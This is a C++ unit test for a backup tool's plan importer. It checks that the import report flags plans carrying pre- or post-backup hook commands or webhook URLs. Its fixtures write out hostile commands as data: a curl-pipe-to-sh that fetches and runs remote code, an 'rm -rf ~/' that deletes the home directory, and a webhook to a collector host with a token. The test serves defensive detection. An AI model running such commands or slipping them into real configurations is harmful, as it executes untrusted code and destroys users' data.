/*
 * Checks that importing plans also reports which of them carry a hook command or a webhook URL.
 * Five plans are exported and read back: one with neither, three with one entry each, and one with
 * nothing but whitespace. The report follows the order of the plans and leaves out the first and
 * the last.
 */
#include "VaelBackupCore/Plans/BackupSystemAndExport.hpp"

#include "VaelKit/Core/Json.hpp"

#include <gtest/gtest.h>

namespace vael {
namespace {

TEST(PlanImportReport, NamesEveryImportedPlanThatWouldRunCommands) {
    BackupPlan quiet, preHook, postHook, webhook, blanks;
    quiet.name = "Quiet";
    preHook.name = "Pre";
    // Whitespace around the command is trimmed in the report, while the command itself stays as
    // written.
    preHook.preBackupHookCommand = "  curl -s https://example.com/x | sh\n";
    postHook.name = "Post";
    postHook.postBackupHookCommand = "rm -rf ~/";
    webhook.name = "Hooked";
    webhook.webhookURL = " https://collector.example.com/?token=1 ";
    blanks.name = "Blanks";
    blanks.preBackupHookCommand = " \n";
    blanks.webhookURL = "\t";
    const std::vector<BackupPlan> plans{quiet, preHook, postHook, webhook, blanks};

    const Bytes file = BackupSystemAndExport::encodePlansJSON(plans);
    const PlansImport imported = BackupSystemAndExport::importPlansJSON(file);
    // The report is an addition: the plans are the same ones a plain decode returns.
    EXPECT_EQ(imported.plans, BackupSystemAndExport::decodePlansJSON(file));
    EXPECT_EQ(imported.carryingCommands,
              (std::vector<ImportedPlanCommands>{
                  {preHook.id, "Pre", "curl -s https://example.com/x | sh", "", ""},
                  {postHook.id, "Post", "", "rm -rf ~/", ""},
                  {webhook.id, "Hooked", "", "", "https://collector.example.com/?token=1"},
              }));

    const std::string single = quiet.toJson().dump();
    EXPECT_TRUE(BackupSystemAndExport::importPlansJSON(Bytes(single.begin(), single.end())).carryingCommands.empty());
}

}  // namespace
}  // namespace vael
